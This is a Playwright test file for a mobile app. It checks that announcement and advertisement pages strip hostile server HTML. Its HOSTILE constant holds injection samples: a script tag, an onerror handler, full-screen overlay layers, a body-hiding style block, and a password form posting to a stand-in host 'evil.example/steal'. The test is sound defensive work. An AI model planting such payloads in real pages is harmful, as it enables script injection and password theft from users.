import type { Locator, Page } from '@playwright/test';
import { expect, expectRoute, test, type OrvaApp } from './fixtures';

const HOSTILE =
  '<p>各部门：请提前自查。</p>' +
  '<div data-layer style="position:fixed;inset:0;z-index:99999;background:#ff0000">全屏遮罩</div>' +
  '<div style="position:absolute;top:0;left:0;right:0;height:120px;z-index:99999;background:#00ff00">标题栏遮罩</div>' +
  '<style>body{display:none}</style>' +
  '<script>window.__orvaHostile = "script";</script>' +
  '<img src="missing.png" onerror="window.__orvaHostile = \'onerror\'" alt="坏图">' +
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="请输入登录密码"><button>提交</button></form>' +
  '<a href="#/login">回到登录</a> <a href="https://example.org/rule">外部链接</a>';

/** Each page that shows server HTML, reached by finger with HOSTILE as its content. */
const PAGES: { name: string; route: string; content: string; below: string; open(page: Page, app: OrvaApp): Promise<void> }[] = [
  {
    name: 'an announcement',
    route: '/notice-details',
    content: 'notice-content',
    below: '/notice',
    async open(page, app) {
      const announcement = { id: '1910000000000000099', title: '恶意公告', publishDate: '2026-12-25', type: 'DV_GGFL_02', source: 'DV_GGLY_02', content: HOSTILE, files: [], readAt: null };
      app.fault({ method: 'GET', path: '/mobile/enterprise/announcement/page', body: { success: true, data: { total: 1, page: 1, size: 10, elements: [announcement] } } });
      await app.open(page);
      await expectRoute(page, '/tabs');
      await page.getByTestId('home-notice-line').tap();
      await expectRoute(page, '/notice');
      await page.getByTestId('notice-row').filter({ hasText: '恶意公告' }).tap();
    },
  },
  {
    name: 'an advertisement',
    route: '/advertisement',
    content: 'advertisement-content',
    below: '/tabs',
    async open(page, app) {
      // one ad only, so the banner holds still under the tap
      const [ad] = app.mock.state.loadFixture<Record<string, unknown>[]>('home/ads');
      app.fault({ method: 'GET', path: '/mobile/enterprise/ad/getByPosition', body: { success: true, data: [{ ...ad, content: HOSTILE }] } });
      await app.open(page);
      await expectRoute(page, '/tabs');
      await page.getByTestId('home-banner').tap();
    },
  },
];

/** What of the content's DOM could run, take input or leave its box. */
function leftovers(content: Locator) {
  return content.evaluate((box) => {
    const all = Array.from(box.querySelectorAll('*'));
    return {
      tags: all.filter((e) => e.matches('script, style, form, input, button, iframe')).map((e) => e.tagName.toLowerCase()),
      handlers: all.flatMap((e) => Array.from(e.attributes).map((a) => a.name)).filter((n) => /^on/i.test(n)),
      lifted: all.filter((e) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(e).position) || getComputedStyle(e).zIndex !== 'auto').map((e) => e.textContent),
      box: [getComputedStyle(box).overflow, getComputedStyle(box).contain],
    };
  });
}

for (const p of PAGES) {
  test(`${p.name} carrying a script, a handler, layers over the app, a style block and a password form shows only its rich text, in its box`, async ({ page, app }) => {
    await p.open(page, app);
    await expectRoute(page, p.route);
    const content = page.getByTestId(p.content);
    await expect(content).toContainText('请提前自查');
    // Nothing that runs, takes input or lifts itself out is left; the box clips what it holds.
    expect(await leftovers(content)).toEqual({ tags: [], handlers: [], lifted: [], box: ['hidden', 'paint'] });
    // The layers' texts stay, as plain text.
    await expect(content.getByText('全屏遮罩')).toBeVisible();
    await expect(content.getByText('标题栏遮罩')).toBeVisible();
    await expect(page.getByPlaceholder('请输入登录密码')).toHaveCount(0);
    expect(await page.evaluate(() => (window as any).__orvaHostile)).toBeUndefined();
    // The link into the app is a plain text; the link out opens outside.
    expect(await content.getByText('回到登录').evaluate((el) => el.getAttribute('href'))).toBeNull();
    expect(await content.getByText('外部链接').evaluate((el) => [el.getAttribute('target'), el.getAttribute('rel')])).toEqual(['_blank', 'noopener noreferrer']);
    // The page's own bar stays tappable above it.
    await page.locator(`[data-route="${p.route}"]`).getByRole('button', { name: '返回' }).tap();
    await expectRoute(page, p.below);
  });
}
